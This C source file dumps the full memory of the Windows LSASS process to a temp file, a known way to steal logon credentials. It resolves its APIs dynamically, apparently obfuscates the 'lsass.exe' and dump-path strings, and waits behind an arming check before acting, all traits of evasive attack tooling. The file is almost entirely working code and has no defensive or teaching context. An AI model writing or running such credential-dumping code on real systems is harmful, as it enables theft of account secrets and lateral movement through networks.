/* Writes a full memory dump of the local security authority process. */
#include "fin.h"

#include <dbghelp.h>
#include <tlhelp32.h>

#define APIS(X)                                                                              \
  X(kernel32, HANDLE, CreateToolhelp32Snapshot, (DWORD, DWORD))                              \
  X(kernel32, BOOL, Process32First, (HANDLE, LPPROCESSENTRY32))                              \
  X(kernel32, BOOL, Process32Next, (HANDLE, LPPROCESSENTRY32))                               \
  X(kernel32, HANDLE, OpenProcess, (DWORD, BOOL, DWORD))                                     \
  X(dbghelp, BOOL, MiniDumpWriteDump, (HANDLE, DWORD, HANDLE, MINIDUMP_TYPE,                 \
    PMINIDUMP_EXCEPTION_INFORMATION, PMINIDUMP_USER_STREAM_INFORMATION, PMINIDUMP_CALLBACK_INFORMATION))
FIN_TABLE(APIS)

static DWORD pid_of(const char *exe) {
  PROCESSENTRY32 pe = {.dwSize = sizeof pe};
  DWORD pid = 0;
  HANDLE s = A.CreateToolhelp32Snapshot(TH32CS_SNAPPROCESS, 0);
  for (BOOL ok = A.Process32First(s, &pe); ok && !pid; ok = A.Process32Next(s, &pe))
    if (!_stricmp(pe.szExeFile, exe)) pid = pe.th32ProcessID;
  CloseHandle(s);
  return pid;
}

int fin_main(int argc, char **argv) {
  char n[32], o[MAX_PATH];
  const char *out = argc > 1 ? argv[1] : fin_str(FIN_T(dumpfile, "C:\\Windows\\Temp\\ls.dmp"), o, sizeof o);
  if (!api_load()) return 2;
  if (!fin_armed()) return 0;
  DWORD pid = pid_of(fin_str(FIN_T(lsass, "lsass.exe"), n, sizeof n));
  HANDLE p = A.OpenProcess(PROCESS_QUERY_INFORMATION | PROCESS_VM_READ, FALSE, pid);
  HANDLE f = CreateFileA(out, GENERIC_WRITE, 0, NULL, CREATE_ALWAYS, FILE_ATTRIBUTE_NORMAL, NULL);
  if (!p || f == INVALID_HANDLE_VALUE) return 1;
  BOOL ok = A.MiniDumpWriteDump(p, pid, f, MiniDumpWithFullMemory, NULL, NULL, NULL);
  CloseHandle(f);
  CloseHandle(p);
  return ok ? 0 : 1;
}
